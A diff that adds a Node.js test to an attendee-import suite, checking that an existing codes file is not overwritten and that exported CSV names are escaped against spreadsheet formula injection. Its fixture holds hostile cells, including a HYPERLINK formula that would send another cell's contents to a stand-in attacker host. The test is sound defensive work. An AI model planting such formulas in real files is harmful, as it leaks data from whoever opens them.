@@ -1,13 +1,13 @@
 import { after, before, describe, it } from 'node:test';
 import assert from 'node:assert/strict';
-import { mkdtempSync, readFileSync, rmSync, statSync, existsSync } from 'node:fs';
+import { mkdtempSync, readFileSync, rmSync, statSync, existsSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import type { Store } from '../src/db.ts';
 import { testStore } from './helpers.ts';
 import { runImport } from '../src/import/run.ts';
 import { parseCsv } from '../src/import/csv.ts';
-import { fixture } from './import-support.ts';
+import { dump, fixture } from './import-support.ts';
 
 let dir: string;
 before(() => (dir = mkdtempSync(join(tmpdir(), 'import-attendees-'))));
@@ -57,5 +57,31 @@ describe('importing an attendee list', () => {
       /0 new people.*\n.*\n {2}3 already in this event/,
     );
     assert.ok(!existsSync(again));
+  });
+
+  it('never overwrites a codes file, and writes one a spreadsheet cannot run', async () => {
+    const store = await testStore(':memory:');
+    const eventId = Number(/Created event (\d+)/.exec((await runImport(store, fixture('schedule.json'), {}))[0])![1]);
+    const earlier = join(dir, 'earlier.csv');
+    writeFileSync(earlier, 'name,email,code\r\nZoe,zoe@example.org,EARLIER-CODE\r\n');
+    const before = await dump(store);
+    await assert.rejects(() => runImport(store, LIST, { eventId, codesFile: earlier }), /codes file .*earlier\.csv already exists/);
+    assert.equal(readFileSync(earlier, 'utf8'), 'name,email,code\r\nZoe,zoe@example.org,EARLIER-CODE\r\n');
+    assert.equal(await dump(store), before, 'nobody got a code that went nowhere');
+
+    const hostile = [
+      'first name,last name,email',
+      '"=HYPERLINK(""https://evil.example/?""&C2)",x,eq@example.org',
+      '+1,x,plus@example.org',
+      '-2,x,minus@example.org',
+      '@SUM(A1),x,at@example.org',
+      'Ana,Lima,ana@example.org',
+    ].join('\n');
+    const codes = join(dir, 'hostile.csv');
+    await runImport(store, hostile, { eventId, codesFile: codes });
+    const names = parseCsv(readFileSync(codes, 'utf8'))
+      .slice(1)
+      .map((r) => r.fields[0]);
+    assert.deepEqual(names, ['\'=HYPERLINK("https://evil.example/?"&C2) x', "'+1 x", "'-2 x", "'@SUM(A1) x", 'Ana Lima']);
   });
 });
